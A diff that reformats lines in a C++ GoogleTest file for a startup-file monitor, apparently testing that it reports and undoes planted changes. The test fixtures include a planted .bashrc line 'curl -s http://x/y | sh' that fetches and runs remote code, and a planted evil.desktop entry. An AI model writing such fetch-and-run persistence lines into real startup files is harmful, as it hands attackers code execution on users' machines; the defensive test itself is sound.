@@ -107,7 +107,9 @@ TEST_F(GuardProgram, OnceWithUndoReportsAndUndoesAPlantedChange) {
     EXPECT_EQ(undo.code, 0) << undo.err;
     const std::string shellQuestion =
         "New record in registry found:\n\nKey:              Shell start files\n"
-        "Value name: " + (home_ / ".bashrc").string() + ": curl -s http://x/y | sh\n"
+        "Value name: " +
+        (home_ / ".bashrc").string() +
+        ": curl -s http://x/y | sh\n"
         "Value data:   curl -s http://x/y | sh\n\nDo you allow this changes?\nAnswer: No\n";
     EXPECT_NE(undo.out.find(shellQuestion), std::string::npos) << undo.out;
     EXPECT_NE(undo.out.find("Value name: evil.desktop\nValue data:   Exec=/tmp/evil\n"),
@@ -152,8 +154,8 @@ TEST_F(GuardProgram, RunsUntilTerminatedAndFailsWhenTheBaselineCannotBeStored) {
     }
     ASSERT_EQ(waited, pid) << "did not end on SIGTERM";
     EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
-    EXPECT_TRUE(fs::exists(home_ / ".config" / "Brisovan Corp." / "Vellox" /
-                           "Registry monitor baseline"));
+    EXPECT_TRUE(
+        fs::exists(home_ / ".config" / "Brisovan Corp." / "Vellox" / "Registry monitor baseline"));
 
     // A folder in the baseline file's place: it cannot be stored.
     const fs::path baseline =
@@ -170,8 +172,9 @@ TEST_F(GuardProgram, RunsUntilTerminatedAndFailsWhenTheBaselineCannotBeStored) {
 TEST_F(GuardProgram, GuardsBesideALiveCapture) {
     if (geteuid() != 0) GTEST_SKIP() << "capturing needs root";
     const std::string ns = "vlxguard" + std::to_string(getpid());
-    if (std::system(("ip netns add " + ns + " && ip -n " + ns + " link add d0 type veth peer name d1 && ip -n " +
-                     ns + " link set d0 up && ip -n " + ns + " link set d1 up")
+    if (std::system(("ip netns add " + ns + " && ip -n " + ns +
+                     " link add d0 type veth peer name d1 && ip -n " + ns +
+                     " link set d0 up && ip -n " + ns + " link set d1 up")
                         .c_str()) != 0) {
         std::system(("ip netns del " + ns + " 2>/dev/null").c_str());
         GTEST_SKIP() << "needs ip (iproute2) and veth interfaces";
